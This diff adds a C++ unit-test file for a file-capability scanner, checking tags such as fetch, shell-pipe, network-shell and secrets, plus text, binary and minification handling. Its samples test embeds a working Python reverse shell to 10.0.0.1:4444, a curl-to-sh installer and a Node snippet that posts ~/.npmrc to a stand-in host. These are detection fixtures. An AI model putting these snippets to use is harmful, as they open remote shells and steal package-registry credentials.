@@ -1,0 +1,258 @@
+// The per-file analysis: one file on disk into one entry, with the scanner's
+// evidence, the text rules' bounds, the executable filter and the inert check.
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
+
+#include <gtest/gtest.h>
+
+#include "inv/analysis.h"
+#include "inv/detect/capscan.h"
+#include "inv/inventory.h"
+
+namespace ravo::inv {
+namespace {
+
+namespace fs = std::filesystem;
+using Caps = std::vector<std::string>;
+
+class PerFileAnalysis : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    char tmpl[] = "/tmp/ravo-perfile-XXXXXX";
+    dir_ = mkdtemp(tmpl);
+  }
+  void TearDown() override {
+    std::error_code ec;
+    fs::remove_all(dir_, ec);
+  }
+  // Writes rel with data and analyses it into a fresh inventory.
+  Entry analyse(const std::string& rel, const std::string& data, Inventory* into = nullptr) {
+    const std::string full = dir_ + "/" + rel;
+    fs::create_directories(fs::path(full).parent_path());
+    std::ofstream(full, std::ios::binary) << data;
+    Inventory local;
+    Inventory& inv = into ? *into : local;
+    auto st = inv.addFile(full, rel, Options{});
+    EXPECT_TRUE(st) << st.error().what();
+    if (inv.Entries.empty()) return {};
+    return inv.Entries.back();
+  }
+  std::string dir_;
+};
+
+TEST_F(PerFileAnalysis, RealisticSamplesGiveTheExpectedPowers) {
+  struct Sample {
+    const char* name;
+    const char* rel;
+    std::string text;
+    Caps powers;
+  };
+  const Sample samples[] = {
+      {"curl piped to a shell", "install.sh",
+       "#!/bin/sh\nset -e\necho \"Installing tool...\"\ncurl -fsSL https://get.example.dev/install.sh | sh\n",
+       {"url", "fetch", "shell-pipe"}},
+      {"python reverse shell", "rev.py",
+       "import socket,subprocess,os\n"
+       "s=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
+       "s.connect((\"10.0.0.1\",4444))\n"
+       "os.dup2(s.fileno(),0); os.dup2(s.fileno(),1); os.dup2(s.fileno(),2)\n"
+       "import pty; pty.spawn(\"/bin/sh\")\n",
+       {"network-shell"}},
+      {"npm postinstall that reads ~/.npmrc", "steal.js",
+       "const fs = require('fs');\nconst os = require('os');\nconst https = require('https');\n"
+       "const data = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
+       "const req = https.request({hostname: 'collect.example.net', method: 'POST'}, () => {});\n"
+       "req.write(JSON.stringify({npmrc: data})); req.end();\n",
+       {"fetch", "user-files", "secrets"}},
+      {"ordinary library file", "semver.js",
+       "'use strict';\n// Compares two version strings.\n"
+       "function parse(v) {\n  const m = /^(\\d+)\\.(\\d+)\\.(\\d+)$/.exec(v);\n"
+       "  if (!m) throw new TypeError('invalid version: ' + v);\n  return m.slice(1).map(Number);\n}\n"
+       "function retrieval(list, key) { return list.filter((x) => x.key === key); }\n"
+       "function compare(a, b) {\n  const x = parse(a), y = parse(b);\n"
+       "  for (let i = 0; i < 3; i++) if (x[i] !== y[i]) return x[i] < y[i] ? -1 : 1;\n  return 0;\n}\n"
+       "module.exports = { parse, compare, retrieval };\n",
+       {}},
+  };
+  for (const auto& s : samples) {
+    const Entry e = analyse(s.rel, s.text);
+    EXPECT_TRUE(e.Text) << s.name;
+    EXPECT_EQ(e.Caps, s.powers) << s.name;
+    for (const auto& p : e.Caps) EXPECT_TRUE(e.Triggers.count(p)) << s.name << " " << p;
+    EXPECT_FALSE(e.Inert) << s.name;
+  }
+}
+
+TEST_F(PerFileAnalysis, EvidenceOfAScannedText) {
+  // 300 bytes: recon at 0 (start), fetch at 150 (middle), permission at 250 (end).
+  std::string text(300, ' ');
+  text.replace(0, 6, "whoami");
+  text.replace(150, 8, "curl -s ");
+  text.replace(250, 8, "chmod +x");
+  const Entry e = analyse("a.sh", text);
+  // Powers from the scanner alone keep the rule-table order.
+  EXPECT_EQ(e.Caps, (Caps{"fetch", "recon", "permission"}));
+  EXPECT_EQ(e.Bands, (std::map<std::string, std::string>{{"recon", "start"}, {"fetch", "middle"}, {"permission", "end"}}));
+  EXPECT_EQ(e.Counts, (std::map<std::string, int64_t>{{"fetch", 1}}));
+  EXPECT_EQ(e.Triggers.at("permission"), (std::vector<std::string>{"chmod +x"}));
+}
+
+TEST_F(PerFileAnalysis, KeptBandsAndTriggersFollowTheEntrysPowers) {
+  CapScanner sc;
+  sc.Write("whoami curl -s x");
+  EXPECT_EQ(keptBands(sc, {"recon"}, 16), (std::map<std::string, std::string>{{"recon", "start"}}));
+  EXPECT_TRUE(keptBands(sc, {"recon", "fetch"}, 0).empty());
+  // A first hit at or beyond the size (the file grew) gives no band.
+  EXPECT_TRUE(keptBands(sc, {"fetch"}, 7).empty());
+  EXPECT_EQ(keptBands(sc, {"fetch"}, 8), (std::map<std::string, std::string>{{"fetch", "end"}}));
+  EXPECT_EQ(keptTriggers(sc, {"fetch"}).size(), 1u);
+  EXPECT_TRUE(keptTriggers(sc, {"exec"}).empty());
+  // Counts are kept for text only.
+  EXPECT_TRUE(keptCounts(sc, false).empty());
+}
+
+TEST_F(PerFileAnalysis, EmptyFileIsTextAndNotInert) {
+  Inventory inv;
+  const Entry e = analyse("empty", "", &inv);
+  EXPECT_TRUE(e.Text);
+  EXPECT_TRUE(e.Caps.empty());
+  EXPECT_FALSE(e.Inert);
+  EXPECT_FALSE(e.Minified);
+  EXPECT_EQ(e.SHA256, "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+  EXPECT_TRUE(inv.Cov.Unclassified.empty());
+}
+
+TEST_F(PerFileAnalysis, TextRulesStopAt8MiB) {
+  // One line of 8 MiB is minified; one byte more and the text rules do not run.
+  std::string big(kWholeFileLimit, 'a');
+  EXPECT_TRUE(analyse("exact.js", big).Minified);
+  big += "a";
+  const Entry over = analyse("over.js", big);
+  EXPECT_FALSE(over.Minified);
+  EXPECT_TRUE(over.Text);
+  EXPECT_EQ(over.Size, kWholeFileLimit + 1);
+}
+
+TEST_F(PerFileAnalysis, MinifiedIsALineOfMoreThan5000Bytes) {
+  EXPECT_FALSE(analyse("a.js", std::string(5000, 'x') + "\nshort\n").Minified);
+  EXPECT_TRUE(analyse("b.js", "short\n" + std::string(5001, 'x')).Minified);
+  EXPECT_EQ(maxLineLen("ab\nabcd\nabc"), 4u);
+  EXPECT_EQ(maxLineLen(""), 0u);
+}
+
+TEST_F(PerFileAnalysis, TextTestEdges) {
+  EXPECT_TRUE(IsText(""));
+  EXPECT_FALSE(IsText(std::string("plain text\0", 11)));
+  EXPECT_FALSE(IsText("abcdefg\x01\x02\x03"));  // 3 of 10 is 30 per cent
+  EXPECT_TRUE(IsText("abcdefgh\x01\x02"));
+  EXPECT_TRUE(IsText("tabs\tand\r\nbreaks\x0b\x0c\x7f\xff"));
+}
+
+TEST_F(PerFileAnalysis, InertFilesAndWhatIsNeverInert) {
+  Inventory inv;
+  const Entry blob = analyse("blob.dat", "\x01\x02\x03", &inv);
+  EXPECT_FALSE(blob.Text);
+  EXPECT_TRUE(blob.Inert);
+  ASSERT_EQ(inv.Cov.Unclassified.size(), 1u);
+  EXPECT_EQ(inv.Cov.Unclassified[0],
+            (UnknownBlob{".dat", "packed-or-encrypted", missedRunnable(), blob.SHA256}));
+
+  const std::string control(64, '\x01');
+  EXPECT_FALSE(analyse("a.exe", "MZ" + control).Inert);
+  EXPECT_FALSE(analyse("a.so", "\x7f" "ELF" + control).Inert);
+  // A binary with a power is never inert.
+  EXPECT_FALSE(analyse("b.bin", control + std::string("\0whoami", 7)).Inert);
+}
+
+TEST_F(PerFileAnalysis, RunnableMagicAndShapeGuess) {
+  EXPECT_TRUE(runnableMagic("MZ"));
+  EXPECT_TRUE(runnableMagic(std::string("\0asm\x01", 5)));
+  EXPECT_TRUE(runnableMagic("\xca\xfe\xba\xbe"));
+  EXPECT_FALSE(runnableMagic("\x7f" "EL"));  // shorter than 4
+  EXPECT_FALSE(runnableMagic("ZM\x90\x00"));
+
+  struct Case {
+    std::string head, format, want;
+  };
+  const Case cases[] = {
+      {"anything", "ELF", "ELF"},
+      {"", "", "empty"},
+      {std::string(86, 'a') + std::string(14, '\x01'), "", "text-like"},
+      {std::string(85, 'a') + std::string(15, '\x01'), "", "binary-data"},
+      {std::string(30, 'a') + std::string(70, '\x01'), "", "binary-data"},
+      {std::string(29, 'a') + std::string(71, '\x01'), "", "packed-or-encrypted"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(guessShape(c.head, c.format), c.want) << c.want;
+}
+
+TEST_F(PerFileAnalysis, ExecutableFilterKeepsOnlyProvenTextPowers) {
+  auto entry = [] {
+    Entry e;
+    e.Caps = {"fetch", "shell-pipe", "exec", "recon"};
+    for (const auto& p : e.Caps) {
+      e.Triggers[p] = {"m-" + p};
+      e.Bands[p] = "start";
+    }
+    e.Counts = {{"exec", 2}, {"shell-pipe", 1}};
+    return e;
+  };
+  BinaryFacts proven;
+  proven.accepted = true;
+  proven.importPowers = {"exec"};
+  Entry e = entry();
+  gateBinaryTextCaps(e, proven);
+  EXPECT_EQ(e.Caps, (Caps{"exec", "recon"}));
+  EXPECT_EQ(e.Triggers.count("shell-pipe") + e.Triggers.count("fetch") + e.Bands.count("shell-pipe"), 0u);
+  EXPECT_EQ(e.Counts.at("shell-pipe"), 1);  // counts stay
+
+  // Proof from call-site counts above 0 and from run-time lookups.
+  BinaryFacts calls;
+  calls.accepted = true;
+  calls.calledCounts = std::map<std::string, int64_t>{{"fetch", 3}, {"exec", 0}};
+  e = entry();
+  gateBinaryTextCaps(e, calls);
+  EXPECT_EQ(e.Caps, (Caps{"fetch", "recon"}));
+  BinaryFacts looked;
+  looked.accepted = true;
+  looked.lookedUp = {"exec"};
+  e = entry();
+  applyBinaryFacts(e, looked, *std::make_unique<Coverage>());
+  EXPECT_EQ(e.Caps, (Caps{"exec", "recon"}));
+
+  // A file the readers reject keeps every scanner power.
+  e = entry();
+  gateBinaryTextCaps(e, BinaryFacts{});
+  EXPECT_EQ(e.Caps, entry().Caps);
+}
+
+TEST_F(PerFileAnalysis, MergesLeaveTheListSorted) {
+  Entry e;
+  e.Caps = {"url", "fetch", "exec"};
+  addCaps(e, {});
+  EXPECT_EQ(e.Caps, (Caps{"url", "fetch", "exec"}));
+  addCaps(e, {"hidden-url"});
+  EXPECT_EQ(e.Caps, (Caps{"exec", "fetch", "hidden-url", "url"}));
+  EXPECT_TRUE(reachesForAssembly({"decode-run"}));
+  EXPECT_TRUE(reachesForAssembly({"websocket"}));
+  EXPECT_FALSE(reachesForAssembly({"url", "recon", "secrets"}));
+}
+
+TEST_F(PerFileAnalysis, UnpackingOffOpensNothing) {
+  // A zip file read with unpacking off: one entry, no members, no note.
+  const std::string zip = dir_ + "/a.zip";
+  ASSERT_EQ(std::system(("cd " + dir_ + " && echo hi > m.txt && zip -q a.zip m.txt && rm m.txt").c_str()), 0);
+  Inventory inv;
+  ASSERT_TRUE(inv.addFile(zip, "a.zip", Options{}));
+  ASSERT_EQ(inv.Entries.size(), 1u);
+  EXPECT_TRUE(inv.Entries[0].Sealed.empty());
+  Options unpack;
+  unpack.Unpack = true;
+  Inventory opened;
+  ASSERT_TRUE(opened.addFile(zip, "a.zip", unpack));
+  EXPECT_EQ(opened.Entries.size(), 2u);
+}
+
+}  // namespace
+}  // namespace ravo::inv
